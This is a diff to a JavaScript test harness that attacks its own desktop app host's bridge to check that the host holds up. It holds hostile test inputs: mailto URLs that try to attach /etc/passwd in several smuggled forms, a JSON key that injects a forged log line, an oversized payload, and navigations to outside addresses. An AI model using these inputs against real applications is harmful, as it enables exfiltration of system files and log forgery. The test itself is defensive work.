@@ -1,44 +1,51 @@
 // Attacks the host from its own page and from frames inside it, then reports what each attack
 // got. The page must still be here, in the app's origin, to report at all.
 import {
-  host, invoke, makeRecorder, plan as readPlan, report, sandboxedFrame, sleep, stays as staysOn, submitForm,
+  afterClick, host, invoke, makeRecorder, plan as readPlan, report, sandboxedFrame, sleep, stays as staysOn, submitForm,
 } from './report.js';
 
 const { results, record } = makeRecorder();
-const channel = window.webkit.messageHandlers.vellumry;
-const answerOf = (message) =>
-  Promise.resolve()
-    .then(() => channel.postMessage(message))
-    .then((v) => 'answered ' + JSON.stringify(v), (e) => String((e && e.message) || e));
 
-// Messages of every wrong shape, straight into the channel.
-function malformedMessages() {
-  const cyclic = { cmd: 'app:name' };
-  cyclic.token = cyclic;
+// A call text of the page's own making, straight to the host's relay: what the host answered.
+let nextCall = 1e9;
+function answerOf(call) {
+  return new Promise((resolve) => {
+    const id = nextCall++;
+    const onAnswer = (e) => {
+      if (typeof e.detail !== 'string' || !e.detail.startsWith(`${id}:`)) return;
+      window.removeEventListener('vellumry:answer', onAnswer, true);
+      const kind = e.detail[String(id).length + 1];
+      const body = e.detail.slice(String(id).length + 2);
+      resolve(kind === 'v' ? 'answered ' + body : body);
+    };
+    window.addEventListener('vellumry:answer', onAnswer, true);
+    window.dispatchEvent(new CustomEvent('vellumry:call', { detail: `${id}:${call}` }));
+  });
+}
+
+// Calls of every wrong shape; one key plants a line of its own, should the log take it verbatim.
+function malformedCalls() {
   return [
-    { cmd: 'app:name', token: 1 },
-    { cmd: 'app:name', token: null },
-    { cmd: 'app:name', token: { value: 'x' } },
-    { cmd: 'app:name', token: ['x'] },
-    { cmd: 'app:name' },
-    { cmd: 5, token: '' },
-    { cmd: 'app:name', token: '', args: 'x' },
-    { cmd: 'app:name', token: '', args: [1] },
-    { cmd: 'app:name', token: '', extra: true },
-    new Map([['cmd', 'app:name']]),
-    cyclic,
-    'app:name',
-    42,
-    null,
-    ['app:name', ''],
+    '{"cmd":5}',
+    '{"cmd":""}',
+    '{"args":{}}',
+    '{"cmd":"app:name","args":"x"}',
+    '{"cmd":"app:name","args":[1]}',
+    '{"cmd":"app:name","extra":true}',
+    '{"cmd":"app:name","token":"guess"}',
+    JSON.stringify({ cmd: 'app:name', ['x\nvellumry: refused the window\'s navigation to https://planted.example/']: 1 }),
+    '"app:name"',
+    '42',
+    'null',
+    '["app:name"]',
+    'not json at all',
   ];
 }
 
+// A sandboxed frame looks for the host's channel: it has none.
 const FRAME_MESSAGES = `
-  const h = window.webkit.messageHandlers.vellumry;
-  const send = (m) => Promise.resolve().then(() => h.postMessage(m)).then((v) => 'answered ' + JSON.stringify(v), (e) => String(e && e.message || e));
-  Promise.all([{ cmd: 'app:name', token: 1 }, { cmd: 'app:name', token: null }, 'app:name', { cmd: 'app:name', token: '' }].map(send))
-    .then((answers) => parent.postMessage(answers, '*'));
+  const h = window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.vellumry;
+  parent.postMessage({ webkit: typeof window.webkit, channel: typeof h, bridge: typeof window.__VELLUMRY__ }, '*');
 `;
 
 const stays = (name, start) => staysOn(record, name, start);
@@ -55,6 +62,8 @@ function clickDownload(name, href) {
 
 async function navigationAttacks(foreign) {
   const away = (via) => `${foreign}/foreign?via=${via}`;
+  // a public address: the system's browser takes it after a click (a local one it never does)
+  const handed = (via) => `https://example.org/away?via=${via}`;
   await stays('nav-href', () => { window.location.href = away('href'); });
   await stays('nav-replace', () => window.location.replace(away('replace')));
   await stays('nav-from-frame', () =>
@@ -80,7 +89,7 @@ async function navigationAttacks(foreign) {
     const before = window.location.href;
     const a = document.createElement('a');
     a.target = '_blank';
-    a.href = away('click');
+    a.href = handed('click');
     a.textContent = 'new window';
     a.style.cssText = 'position:fixed;inset:0;display:block;background:#eee';
     a.addEventListener('click', (e) => {
@@ -94,7 +103,7 @@ async function navigationAttacks(foreign) {
     console.log('attack: click the window (1)');
   }));
   // a click's handler opens two windows; the host hands on the first only
-  await record('window-open-click', () => afterClick(2, () => [window.open(away('open-click')), window.open(away('open-again'))]));
+  await record('window-open-click', () => afterClick(2, () => [window.open(handed('open-click')), window.open(handed('open-again'))]));
   await stays('download-blob', () => clickDownload('dropped-blob.txt', URL.createObjectURL(new Blob(['dropped']))));
   await stays('download-data', () => clickDownload('dropped-data.txt', 'data:text/plain,dropped'));
   await record('download-asset', () => new Promise((resolve) => {
@@ -130,24 +139,10 @@ async function served(path) {
   return { type: r.headers.get('content-type'), policy: r.headers.get('content-security-policy') };
 }
 
-// Waits for the author's click on a surface covering the window, then runs `then` inside it.
-function afterClick(n, then) {
-  return new Promise((resolve) => {
-    const cover = document.createElement('button');
-    cover.textContent = `click ${n}`;
-    cover.style.cssText = 'position:fixed;inset:0;display:block;background:#eee';
-    cover.addEventListener('click', () => {
-      cover.remove();
-      resolve(then());
-    });
-    document.body.append(cover);
-    console.log(`attack: click the window (${n})`);
-  });
-}
-
 async function main() {
   const plan = await readPlan();
-  await record('malformed-top', () => Promise.all(malformedMessages().map(answerOf)));
+  await record('malformed-top', () => Promise.all(malformedCalls().map(answerOf)));
+  await record('oversized-top', () => answerOf(JSON.stringify({ cmd: 'clipboard:write_text', args: { text: 'x'.repeat(17 << 20) } })));
   await record('malformed-frame', () => sandboxedFrame(FRAME_MESSAGES));
   await record('still-answering', () => invoke('app:name'));
   await navigationAttacks(plan.foreign);
@@ -170,14 +165,20 @@ async function main() {
     await host.fs.close(await host.fs.open(`${plan.downloads}/held.txt`, { write: true }));
     return { held: held.length, refusal };
   });
-  await record('opener-mail', () => host.opener.openUrl('mailto:author@example.org?subject=Hi&attach=/etc/passwd&body=x'));
+  // each address the opener takes follows a click of the author's
+  await record('opener-mail', () => afterClick(3, () => host.opener.openUrl('mailto:author@example.org?subject=Hi&attach=/etc/passwd&body=x')));
   await record('opener-user', () => host.opener.openUrl('https://user:pw@example.org/'));
-  await record('opener-mail-forms', () => Promise.all([
+  const forms = [
     'mailto:author@example.org?subject=one&+attach=/etc/passwd',
     'mailto:author@example.org?subject=two&a=1;attach=/etc/passwd',
     'mailto:author@example.org?subject=three&amp;attach=/etc/passwd',
     'mailto:author@example.org?subject=four#?attach=/etc/passwd',
-  ].map((url) => host.opener.openUrl(url))));
+  ];
+  await record('opener-mail-forms', async () => {
+    const answers = [];
+    for (const [i, url] of forms.entries()) answers.push(await afterClick(4 + i, () => host.opener.openUrl(url)));
+    return answers;
+  });
   await record('fs-executable', () => host.fs.writeFile(`${plan.downloads}/tool.sh`, bytes('echo rewritten\n')));
   await record('clipboard-nul', () => host.clipboard.writeText('before\u0000after'));
 
